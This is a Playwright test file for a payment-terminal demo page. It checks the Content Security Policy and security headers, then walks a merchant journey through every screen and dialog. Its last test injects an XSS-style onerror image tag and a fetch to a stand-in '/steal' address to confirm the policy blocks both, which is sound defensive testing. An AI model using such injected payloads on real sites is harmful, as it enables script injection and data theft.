// The page runs only its own code: the stand-in serves the policy and the security headers, the
// built page carries the same policy, and a merchant's whole journey (every screen, dialog and
// demo panel) raises no violation of it, while markup slipped in from outside is stopped.
import { expect, test, type Page } from '@playwright/test';
import { dialog, idle, newMerchant, tapDialog, wait } from './journey';
import { signedPayment, toPayments } from './day';

declare global {
  interface Window {
    cspViolations?: string[];
    payloadRan?: number;
  }
}

/** Every violation the page reports, from its first script on, and every console complaint of one. */
async function watchViolations(page: Page): Promise<string[]> {
  const complaints: string[] = [];
  page.on('console', (m) => {
    if (/Content Security Policy|Refused to/i.test(m.text())) complaints.push(m.text());
  });
  page.on('pageerror', (e) => complaints.push(`page error: ${e.message}`));
  await page.addInitScript(() => {
    window.cspViolations = [];
    document.addEventListener('securitypolicyviolation', (e) =>
      window.cspViolations!.push(`${e.violatedDirective} ${e.blockedURI} ${e.sourceFile}:${e.lineNumber}`),
    );
  });
  return complaints;
}

const violations = (page: Page) => page.evaluate(() => window.cspViolations ?? []);

test('the stand-in sends the policy and the security headers, the page carries it too', async ({ page }) => {
  const answers = [
    await page.request.get('/'),
    await page.request.get('/admin/state'),
    await page.request.get('/apis-portlet/getLastFirmwareVersion?%7B%7D'),
  ];
  for (const answer of answers) {
    const headers = answer.headers();
    const policy = headers['content-security-policy'] ?? '';
    for (const directive of [
      "default-src 'none'",
      "script-src 'self'",
      "object-src 'none'",
      "base-uri 'none'",
      "frame-ancestors 'none'",
      "connect-src 'self'",
    ])
      expect(policy, answer.url()).toContain(directive);
    expect(policy).not.toContain('unsafe-inline');
    expect(policy).not.toContain('unsafe-eval');
    expect(headers['x-content-type-options']).toBe('nosniff');
    expect(headers['referrer-policy']).toBe('no-referrer');
  }
  const served = answers[0].headers()['content-security-policy'];
  await page.goto('/');
  const meta = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  // The same policy; frame-ancestors works only as a header.
  expect(meta).toBe(served.replace("; frame-ancestors 'none'", ''));
  // The meta comes before anything that loads.
  expect(await page.evaluate(() => document.head.firstElementChild?.getAttribute('http-equiv') ?? '')).toBe(
    'Content-Security-Policy',
  );
  expect(await page.locator('script:not([src])').count()).toBe(0);
});

test('a merchant journey over every screen, dialog and demo panel raises no violation', async ({ page }) => {
  test.setTimeout(180_000);
  const complaints = await watchViolations(page);
  const merchant = await newMerchant(page, { name: 'Bottega Sicura' });
  await toPayments(page, merchant);

  // A payment with a signature: the pad, the picture of it, the receipt and the paper roll.
  await signedPayment(page, '990', 'anna@example.it');
  await expect(page.locator('#sim-printer-roll .paper')).toHaveCount(2);

  // The last transactions and a detail, the options screen, every settings sub-page.
  await page.locator('#transazioninavfooter').click();
  await idle(page);
  await wait(page, 1000);
  await expect(page.locator('#ultimetransazioni')).toBeVisible();
  if ((await dialog(page)).visible) await tapDialog(page, (await dialog(page)).buttons[0], { idle: true });
  await page.locator('#terminalenavfooter').click();
  await expect(page.locator('#terminale')).toBeVisible();
  await page.locator('#impostazioninavfooter').click();
  for (const sub of ['attivazione', 'settings', 'pin', 'multiconto'])
    await page.evaluate((s) => window.velmoraDemo!.visualizzaimp(s), sub);
  await page.locator('#sim-startdll').click();
  await idle(page);
  expect((await dialog(page)).buttons).toEqual(['Conferma', 'Annulla']);
  await tapDialog(page, 'Annulla', { idle: true });
  for (const screen of [
    'informazioni',
    'informazionimanuale',
    'informazioniutilizzo',
    'informazionicontratto',
  ])
    await page.evaluate((s) => window.velmoraDemo!.changePage(s), screen);

  expect(await violations(page)).toEqual([]);
  expect(complaints).toEqual([]);

  // The policy is on: markup slipped in from outside neither runs nor reaches another server.
  await page.evaluate(() => {
    const area = document.createElement('div');
    area.innerHTML = '<img src="x" onerror="window.payloadRan = 1">';
    document.body.append(area);
    void fetch('http://198.51.100.7/steal').catch(() => undefined);
  });
  // Both the header and the <meta> enforce it: each blocked thing is reported once by each.
  const kinds = async () => (await violations(page)).map((v) => v.split(' ')[0]).sort();
  await expect.poll(kinds).toEqual(['connect-src', 'connect-src', 'script-src-attr', 'script-src-attr']);
  expect(await page.evaluate(() => window.payloadRan)).toBeUndefined();
});
